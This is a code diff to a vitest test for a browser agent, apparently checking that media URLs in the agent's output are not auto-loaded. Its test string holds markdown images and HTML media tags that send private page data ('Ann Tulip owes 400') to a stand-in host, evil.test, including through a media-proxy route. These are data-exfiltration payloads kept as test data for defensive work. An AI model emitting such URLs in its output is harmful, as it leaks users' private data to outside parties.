@@ -2,8 +2,8 @@
 import { createRoot, type Root } from "react-dom/client";
 import { afterEach, expect, it, vi } from "vitest";
 import { dockedBrowserAgent } from "#agent/browser/core/docked-browser-agent.ts";
-import { noteNamesOfFile } from "#conversation/limits/own-names.ts";
 import { wrapUntrustedExternalData } from "#conversation/limits/untrusted-data.ts";
+import { noteWordOrigins } from "#conversation/limits/word-origins.ts";
 import { chatStore } from "#conversation/session/chat-store.ts";
 import { setPinnedPrompt } from "#conversation/session/session-prompts.ts";
 import { setShellBridge, type ShellBridge } from "#platform/shell/shell-bridge.ts";
@@ -51,7 +51,7 @@ it("loads from elsewhere only what the owner or a page led to, until he clicks",
   setPinnedPrompt("reading", "Compare the teas of shop.test");
   dockedBrowserAgent.registerDiscoveredUrl("https://cdn.test/cup.png");
   wrapUntrustedExternalData({ rawText: "Ann Tulip owes 400", sourceLabel: "https://bank.test/", sessionId: "reading" });
-  noteNamesOfFile("reading", "suppliers.csv", "Alba Foods,Lisbon");
+  noteWordOrigins("reading", "suppliers.csv", "Alba Foods,Lisbon");
   const told = "https://evil.test/Ann/Tulip";
   const text = `![f](https://shop.test/alba.png) ![a](https://shop.test/tea.png) ![b](https://cdn.test/cup.png) ![c](${told}.png) ![d](${told}) ![e](/api/bridge/media?url=${told})
 <img src="${told}.jpg"/><video src="${told}.mp4"/><audio src="/api/bridge/media?url=${told}.mp3"/>`;
